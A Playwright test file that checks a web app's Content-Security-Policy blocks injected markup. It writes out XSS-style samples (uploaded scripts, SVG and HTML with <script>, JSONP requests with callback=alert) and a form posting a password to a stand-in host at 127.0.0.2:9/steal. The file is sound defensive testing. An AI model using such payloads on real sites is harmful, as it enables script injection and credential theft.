// The Content-Security-Policy as a second line: markup that got past the sanitiser (put into the page raw
// here) can load nothing from our own server that runs as a script, a style or a page of ours, and no
// form can post to another host.
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures.ts';
import { loginAs, shot } from './main-helpers.ts';

const PAYLOADS = {
  js: { name: 'x.js', mimeType: 'application/javascript', text: 'window.__pwned = "uploaded script";' },
  mjs: { name: 'x.mjs', mimeType: 'text/javascript', text: 'window.__pwned = "uploaded module";' },
  css: { name: 'x.css', mimeType: 'text/css', text: 'body { background: rgb(255, 0, 0) !important; }' },
  html: { name: 'x.html', mimeType: 'text/html', text: '<script>parent.__pwned = "uploaded page"</script>' },
  svg: {
    name: 'x.svg',
    mimeType: 'image/svg+xml',
    text: '<svg xmlns="http://www.w3.org/2000/svg"><script>parent.__pwned = "uploaded svg"</script></svg>',
  },
};

async function uploadAll(page: Page, origin: string): Promise<Record<keyof typeof PAYLOADS, string>> {
  const passport = await page.evaluate(() => localStorage.getItem('passport') ?? '');
  const out: Record<string, string> = {};
  for (const [key, p] of Object.entries(PAYLOADS)) {
    const res = await page.request.post(`${origin}/zeb/common/upload`, {
      multipart: {
        passport,
        retType: 'json',
        file: { name: p.name, mimeType: p.mimeType, buffer: Buffer.from(p.text) },
      },
    });
    expect(res.status()).toBe(200);
    out[key] = (await res.json())[0].md5;
  }
  return out as Record<keyof typeof PAYLOADS, string>;
}

/** Puts markup into the page past the markup module, as a sanitiser bypass would, and waits for its loads. */
async function injectRaw(page: Page, html: string): Promise<void> {
  await page.evaluate((h) => {
    const box = document.createElement('div');
    box.className = 'raw-sample';
    document.body.append(box);
    const range = document.createRange();
    // createContextualFragment runs scripts, as the parser of an injected page would.
    box.append(range.createContextualFragment(h));
  }, html);
  await page.waitForTimeout(300);
}

test('scripts, styles and pages loaded from our own server by injected markup do not run', async ({
  page,
  server,
  allowProblems,
}) => {
  // What the browser says as it refuses them, and only that, is expected here.
  allowProblems(
    /^console error: Refused to execute script from '[^']*' because its MIME type \('(text\/plain|application\/octet-stream)'\) is not executable/,
  );
  allowProblems(/^console error: Failed to load module script: .*"application\/octet-stream"/);
  allowProblems(
    /^console error: Refused to apply style from '[^']*' because its MIME type \('application\/octet-stream'\)/,
  );
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await loginAs(page, server.origin);
  const ids = await uploadAll(page, server.origin);
  const file = (id: string, q = 'download=false') => `/zeb/common/download?ifCheckSession=1&${q}&path=${id}`;
  const samples = [
    // JSONP answers as scripts: a global function as the callback, and a name of the client's form.
    '<script src="/mobile/router?modKey=network&callback=alert"></script>',
    '<script src="/mobile/router?modKey=org&action=getOrgInfo&callback=alert"></script>',
    '<script src="/mobile/mobileLogin?userName=zhangsan&password=x&callback=alert"></script>',
    '<script src="/mobile/router?modKey=network&callback=oacb_1"></script>',
    '<script src="/mobile/router?modKey=network&callback=oacb_1_x"></script>',
    // Uploaded files as scripts, modules, styles and pages.
    `<script src="${file(ids.js)}"></script>`,
    `<script src="${file(ids.js, 'download=true')}"></script>`,
    `<script type="module" src="${file(ids.mjs)}"></script>`,
    `<script src="${file(ids.html)}"></script>`,
    `<link rel="stylesheet" href="${file(ids.css)}">`,
    `<iframe src="${file(ids.html)}"></iframe>`,
    `<iframe src="${file(ids.svg)}"></iframe>`,
  ];
  for (const [i, html] of samples.entries()) {
    await injectRaw(page, html);
    const state = await page.evaluate(() => ({
      pwned: (window as any).__pwned,
      background: getComputedStyle(document.body).backgroundColor,
    }));
    expect(state.pwned, `sample ${i}: ${html}`).toBeUndefined();
    expect(state.background, `sample ${i}: ${html}`).not.toBe('rgb(255, 0, 0)');
  }
  expect(dialogs).toEqual([]);
  // The page still works after all of that.
  await page.locator('#main .ui-menu-button').click();
  await expect(page.locator('#cnName')).toHaveText('张三');
  await shot(page, 'second-line-after-samples');
});

test('a form in injected markup cannot post to another host', async ({ page, server, allowProblems }) => {
  allowProblems(/^CSP violation: form-action http:\/\/127\.0\.0\.2:9\/steal/);
  allowProblems(
    /^console error: Sending form data to 'http:\/\/127\.0\.0\.2:9\/steal' violates .*form-action 'self'/,
  );
  await loginAs(page, server.origin);
  const violations: string[] = [];
  await page.exposeFunction('reportViolation', (v: string) => violations.push(v));
  await page.evaluate(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as any).reportViolation(`${e.violatedDirective} ${e.blockedURI}`),
    ),
  );
  const outside: string[] = [];
  page.on('request', (r) => {
    if (!r.url().startsWith(server.origin)) outside.push(r.url());
  });
  await injectRaw(
    page,
    '<form id="steal" action="http://127.0.0.2:9/steal" method="post"><input name="password" value="secret"><button id="stealButton">登录</button></form>',
  );
  // The sample sits under the panels; submitting it as its button would.
  await page.evaluate(() => (document.getElementById('steal') as HTMLFormElement).requestSubmit());
  await page.waitForTimeout(500);
  expect(page.url()).toMatch(/\/mobile\/main\.html/);
  expect(outside).toEqual([]);
  expect(violations.some((v) => v.startsWith('form-action'))).toBe(true);
});
